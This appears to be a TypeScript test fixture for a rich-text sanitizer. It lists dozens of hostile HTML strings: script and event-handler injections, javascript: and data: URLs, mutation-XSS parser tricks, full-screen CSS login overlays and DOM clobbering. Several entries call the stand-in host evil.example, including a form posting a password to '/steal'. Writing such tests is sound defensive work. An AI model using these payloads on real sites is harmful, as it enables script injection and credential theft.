// Hostile server HTML for the rich-text tests: each entry tries to run script,
// load from a foreign host, submit or navigate, clobber globals, or draw over
// the app. A script that runs sets `top.__hacked`; a request to a host other
// than the simulator's is recorded by the test; `evil.example` (any scheme)
// and plain http to `y.example` must never be asked for.

const H = "top.__hacked='x'"

export const HOSTILE_HTML: string[] = [
  // script and event handlers
  `<script>${H}</script>`,
  `<SCRIPT SRC=http://evil.example/x.js></SCRIPT>`,
  `<img src=x onerror="${H}">`,
  `<img src=/nothing.png onload="${H}" onerror="${H}">`,
  `<body onload="${H}">`,
  `<div onmouseover="${H}" onclick="${H}">悬停</div>`,
  `<details open ontoggle="${H}"><summary>x</summary></details>`,
  `<video><source onerror="${H}"></video>`,
  `<audio src=x onerror="${H}"></audio>`,
  `<marquee onstart="${H}">x</marquee>`,
  `<p contenteditable onfocus="${H}" autofocus>x</p>`,
  `<img src="x" ONERROR=${H}>`,
  `<img/src="x"/onerror=${H}>`,
  `<img src=\`x\`onerror=${H}>`,
  // svg and math namespaces
  `<svg onload="${H}"></svg>`,
  `<svg><script>${H}</script></svg>`,
  `<svg><a xlink:href="javascript:${H}"><text x="20" y="20">x</text></a></svg>`,
  `<svg><image href="http://evil.example/a.png"></image></svg>`,
  `<svg><foreignObject><img src=x onerror="${H}"></foreignObject></svg>`,
  `<svg><style><img src=x onerror="${H}"></style></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${H}"></style></mglyph></table></mtext></math>`,
  `<math href="javascript:${H}">x</math>`,
  `<svg><animate onbegin="${H}" attributeName="x" dur="1s"></animate></svg>`,
  // javascript: and data: URLs
  `<a href="javascript:${H}">点我</a>`,
  `<a href="JaVaScRiPt:${H}">点我</a>`,
  `<a href="&#106;avascript:${H}">点我</a>`,
  `<a href=" &#14; javascript:${H}">点我</a>`,
  `<a href="data:text/html,<script>${H}</script>">点我</a>`,
  `<a href="vbscript:msgbox(1)">点我</a>`,
  `<img src="javascript:${H}">`,
  `<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">`,
  `<iframe src="javascript:parent.__hacked='x'"></iframe>`,
  `<iframe srcdoc="<script>parent.__hacked='x'</script>"></iframe>`,
  `<object data="javascript:${H}"></object>`,
  `<embed src="data:text/html,<script>${H}</script>">`,
  // CSS: covers, foreign pictures, positioning
  `<a href="https://evil.example/login"><div style="position:fixed;inset:0;z-index:2147483647;background:#fff">登录已过期…</div></a>`,
  `<div style="background-image:url(https://evil.example/bg.png)">背景</div>`,
  `<div style="background:url('http://evil.example/a.png') #fff">背景</div>`,
  `<div style="background:\\75rl(http://evil.example/a.png)">转义</div>`,
  `<div style="position:absolute;left:-100px;top:-100px;width:10000px;height:10000px;background:red">溢出</div>`,
  `<div style="margin-top:-2000px;margin-left:-500px">上移</div>`,
  `<div style="transform:translate(-500px,-500px) scale(20)">变形</div>`,
  `<div style="width:expression(alert(1))">表达式</div>`,
  `<div style="behavior:url(x.htc);-moz-binding:url(http://evil.example/x.xml#x)">x</div>`,
  `<style>@import url(http://evil.example/a.css); body{background:red}</style><p>样式</p>`,
  `<div style="font-size:9999px;padding:0 5000px">大字</div>`,
  `<link rel="stylesheet" href="http://evil.example/a.css">`,
  `<table background="http://y.example/t.png"><tr><td>表格</td></tr></table>`,
  // mutation XSS and parser differentials
  `<noscript><p title="</noscript><img src=x onerror=${H}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${H}">`,
  `<svg></p><style><a id="</style><img src=1 onerror=${H}>">`,
  `<math><mi><table><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${H} src=1>">`,
  `<xmp><p title="</xmp><img src=x onerror=${H}>">`,
  `<!--<img src="--><img src=x onerror=${H}//">`,
  `<title><img src=x onerror=${H}></title>`,
  `<textarea><img src=x onerror=${H}></textarea>`,
  `<template><img src=x onerror="${H}"></template>`,
  // srcset, forms and formaction, navigation
  `<img srcset="http://evil.example/1x.png 1x, http://evil.example/2x.png 2x">`,
  `<picture><source srcset="http://evil.example/a.png"><img src="http://y.example/b.png"></picture>`,
  `<form action="http://evil.example/steal"><input name="pw" value="secret"><button>提交</button></form>`,
  `<button form="f" formaction="javascript:${H}">按钮</button>`,
  `<input type="image" src="http://evil.example/i.png" formaction="http://evil.example/x">`,
  `<isindex action="javascript:${H}" type="image">`,
  `<meta http-equiv="refresh" content="0;url=http://evil.example/">`,
  `<base href="http://evil.example/"><img src="relative.png">`,
  `<a href="https://evil.example/" ping="http://evil.example/ping">带 ping 的链接</a>`,
  `<img src="http://y.example/tracker.png"><img src="//y.example/tracker2.png">`,
  `<video poster="http://evil.example/p.png" src="https://evil.example/v.mp4"></video>`,
  // DOM clobbering
  `<img id="__clobbered" name="__clobbered" src="/a.png"><form name="__clobbered2"></form>`,
  `<a id="__clobbered3" href="https://x.example/">链接</a><a id="__clobbered3" name="href">第二个</a>`,
  // harmless-looking content that must still show, and an allowed picture
  `<p style="color:#c00;font-weight:bold">红色粗体</p><img src="https://x.example/ok.png" alt="">`,
]
